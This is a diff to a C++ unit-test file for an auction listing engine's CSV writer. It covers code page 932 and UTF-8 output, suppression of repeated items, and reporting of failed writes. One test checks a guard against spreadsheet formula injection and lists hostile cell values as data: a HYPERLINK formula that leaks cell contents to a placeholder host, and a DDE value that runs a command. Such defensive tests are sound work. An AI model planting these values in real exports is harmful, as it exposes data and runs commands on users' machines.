@@ -6,6 +6,8 @@
 #include "engine/CsvWriter.h"
 #include "engine/ListingParser.h"
 
+#include <unistd.h>
+
 namespace {
 
 using namespace enginetest;
@@ -31,6 +33,23 @@ TEST(CsvWriterTest, SimpleHeaderIsCodePage932WithCrLfAndNoBom)
     // "オークションID" in code page 932, written out byte by byte.
     EXPECT_EQ(bytes.substr(0, 14), "\"\x83\x49\x81\x5B\x83\x4E\x83\x56\x83\x87\x83\x93I");
     EXPECT_EQ(bytes, web::Utf8ToCp932(kSimpleHeaderUtf8) + "\r\n");
+}
+
+// UTF-8 on request: the same lines, each character re-encoded, "～" (0x81 0x60) as U+FF5E, no BOM.
+TEST(CsvWriterTest, Utf8FileHoldsTheSameLinesReencoded)
+{
+    TempDir dir;
+    engine::CsvWriter writer;
+    ASSERT_TRUE(writer.Open(dir.File("a.csv"), engine::CsvEncoding::Utf8));
+    writer.WriteHeader(false);
+    engine::ItemRecord record;
+    record[engine::AuctionId] = "x1";
+    record[engine::Title] = web::Utf8ToCp932("カメラ 1～2\"個\"");
+    writer.WriteRow(record, false);
+    writer.Close();
+    EXPECT_EQ(ReadFileBytes(dir.File("a.csv")),
+              std::string(kSimpleHeaderUtf8) + "\r\n" +
+                  "\"x1\",\"カメラ 1～2\"\"個\"\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\",\"\"\r\n");
 }
 
 TEST(CsvWriterTest, DetailedHeaderHas41Columns)
@@ -94,7 +113,8 @@ TEST(CsvWriterTest, RepeatedItemIsSuppressed)
     };
     const Case cases[] = {
         {{"a", "a", "b", "a"}, {"a", "b", "a"}},
-        {{"", "a", ""}, {"a", ""}}, // an empty ID first repeats the empty lastItemId
+        // An item without an ID never gives a row, and is not the previous item for the next.
+        {{"", "a", "", "a", "b"}, {"a", "b"}},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(::testing::PrintToString(c.ids));
@@ -103,8 +123,9 @@ TEST(CsvWriterTest, RepeatedItemIsSuppressed)
         for (const std::string& id : c.ids) {
             run.record.Clear();
             run.record[engine::AuctionId] = id;
+            const std::string before = run.lastItemId;
             engine::WriteItemRow(run, true);
-            EXPECT_EQ(run.lastItemId, id);
+            EXPECT_EQ(run.lastItemId, id.empty() ? before : id);
         }
         std::string expected;
         for (const std::string& id : c.written)
@@ -126,6 +147,75 @@ TEST(CsvWriterTest, DetailedRunWritesFortyOneColumnsWithoutPageUrl)
     EXPECT_EQ(csv.rfind("\"x9\",\"説明に\"\"引用\"\"\",\"\",", 0), 0u);
     EXPECT_EQ(csv.size() - csv.rfind("\r\n"), 2u);
     EXPECT_EQ(std::count(csv.begin(), csv.end(), ','), 40);
+}
+
+} // namespace
+
+namespace {
+
+// Values a spreadsheet would evaluate get a single quote in front; control characters other than
+// tab become blanks, after the guard has looked at the value as it came.
+TEST(CsvWriterTest, FormulaValuesAreGuardedAndControlsBlanked)
+{
+    struct Case
+    {
+        std::string value;
+        std::string written;
+    };
+    const Case cases[] = {
+        {"=HYPERLINK(\"http://x/?leak=\"&A1)", "'=HYPERLINK(\"\"http://x/?leak=\"\"&A1)"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"+SUM(A1)", "'+SUM(A1)"},
+        {"-1+cmd|' /c calc'!A0", "'-1+cmd|' /c calc'!A0"},
+        {"+81 3 1234", "+81 3 1234"}, // a sign before plain text stays a value
+        {"-500", "-500"},
+        {"-", "-"},
+        {"\t=1", "'\t=1"},
+        {"\r=1", "' =1"},          // guarded first, then the CR becomes a blank
+        {"a\rb\nc\td", "a b c\td"}, // tab kept
+        {std::string("a\0b", 3), "a b"},
+        {std::string("\0=1", 3), " =1"}, // NUL first: not a formula once blanked, and no guard
+        {"x\x7f", "x "},
+        {"a=b", "a=b"},
+        {"", ""},
+        // Code page 932: "−" is 0x81 0x7C, whose second byte is "|"; it does not make a formula.
+        {"-" + web::Sjis("テスト−"), "-" + web::Sjis("テスト−")},
+        {"-" + web::Sjis("テスト") + "|", "'-" + web::Sjis("テスト") + "|"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(::testing::PrintToString(c.value));
+        EXPECT_EQ(engine::FormatCsvLine(&c.value, 1), "\"" + c.written + "\"");
+    }
+}
+
+// A write that fails (here: a full device) is noticed at once and makes every later write and the
+// close fail too, so the run can end as an output error.
+TEST(CsvWriterTest, FailedWriteIsReported)
+{
+    if (::access("/dev/full", W_OK) != 0)
+        GTEST_SKIP() << "no /dev/full";
+    engine::CsvWriter writer;
+    ASSERT_TRUE(writer.Open("/dev/full"));
+    EXPECT_FALSE(writer.Failed());
+    EXPECT_FALSE(writer.WriteHeader(false));
+    EXPECT_TRUE(writer.Failed());
+    EXPECT_NE(writer.Error().find("space"), std::string::npos) << writer.Error();
+    EXPECT_FALSE(writer.WriteRow(engine::ItemRecord{}, false));
+    EXPECT_FALSE(writer.Close());
+}
+
+TEST(CsvWriterTest, FailedWriteStopsTheRun)
+{
+    if (::access("/dev/full", W_OK) != 0)
+        GTEST_SKIP() << "no /dev/full";
+    RunFixture fixture;
+    fixture.job.outputPath = "/dev/full";
+    engine::RunState& run = fixture.Start();
+    EXPECT_FALSE(run.StopRequested());
+    run.record[engine::AuctionId] = "a";
+    engine::WriteItemRow(run, true);
+    EXPECT_TRUE(run.StopRequested());
+    EXPECT_FALSE(fixture.control.stopRequested.load());
 }
 
 } // namespace
